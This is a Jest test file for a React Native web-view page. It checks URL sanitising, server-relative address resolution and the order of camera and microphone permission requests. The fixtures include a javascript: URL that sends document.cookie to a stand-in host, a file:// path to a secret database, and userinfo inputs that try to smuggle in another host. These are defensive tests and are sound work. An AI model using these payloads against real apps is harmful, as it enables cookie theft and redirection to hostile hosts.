import { render } from '@testing-library/react-native';
import { bridgeFrameFake } from '@/com/platform/mv_bridge_frame.jest';
import { MVPermissionUtil } from '@/view/dialog/mv_permission_util';
import { BaseWebViewPage, requestMediaPermissions, resolveWebAddress } from './mv_base_web_view_page';

const args = { url: 'https://web.varnok.test/earn', title: 'Earn', isShowWebBackButton: true };

test.each([
  { inAppBrowser: undefined, extras: false },
  { inAppBrowser: true, extras: true },
])(
  'the in-app browser extras are asked for only by the in-app page ($inAppBrowser)',
  ({ inAppBrowser, extras }) => {
    render(<BaseWebViewPage args={args} inAppBrowser={inAppBrowser} />);
    expect(bridgeFrameFake.current?.inAppBrowser).toBe(extras);
  },
);

test.each([
  ['javascript:fetch("https://evil.test/?"+document.cookie)//://', 'about:blank'],
  ['file:///data/app/secret.db', 'about:blank'],
  ['data:text/html,<a href="https://evil.test">x</a>', 'about:blank'],
  ['https://web.varnok.test/earn', 'https://web.varnok.test/earn'],
])('the page shows %s as %s: web pages only', (url, shown) => {
  render(<BaseWebViewPage args={{ ...args, url }} />);
  expect(bridgeFrameFake.current?.url).toBe(shown);
});

describe('a path on the server stays on the server', () => {
  const base = 'https://api.varnok.test';
  it.each([
    ['a path', 'x////help/fees', `${base}/help/fees`],
    ['a path with its query', 'x////help?tab=2///', `${base}/help?tab=2`],
    ['a user part naming another host', 'x///@other.site/login', base],
    ['a user and password naming another host', 'x///a:b@other.site/login', base],
    ['no piece', 'help', base],
  ])('%s', (_n, url, shown) => {
    expect(resolveWebAddress(url, base)).toBe(shown);
  });

  it('reads a host-relative piece as a path of the server', () => {
    expect(new URL(resolveWebAddress('x//////other.site/login', base)).host).toBe('api.varnok.test');
  });
});

describe('the device permissions of a camera or microphone request', () => {
  afterEach(() => jest.restoreAllMocks());
  it.each([
    ['both given', { camera: true, microphone: true }, [true, true], ['camera', 'microphone'], true],
    [
      'the microphone refused',
      { camera: true, microphone: true },
      [true, false],
      ['camera', 'microphone'],
      false,
    ],
    ['the camera refused', { camera: true, microphone: true }, [false, true], ['camera'], false],
    ['the microphone alone', { camera: false, microphone: true }, [false, true], ['microphone'], true],
  ])('%s', async (_n, needs, [camera, microphone], asked, granted) => {
    const order: string[] = [];
    jest
      .spyOn(MVPermissionUtil, 'requestCameraPM')
      .mockImplementation(async () => (order.push('camera'), camera));
    jest
      .spyOn(MVPermissionUtil, 'requestMicrophonePM')
      .mockImplementation(async () => (order.push('microphone'), microphone));
    expect(await requestMediaPermissions(needs)).toBe(granted);
    expect(order).toEqual(asked);
  });
});
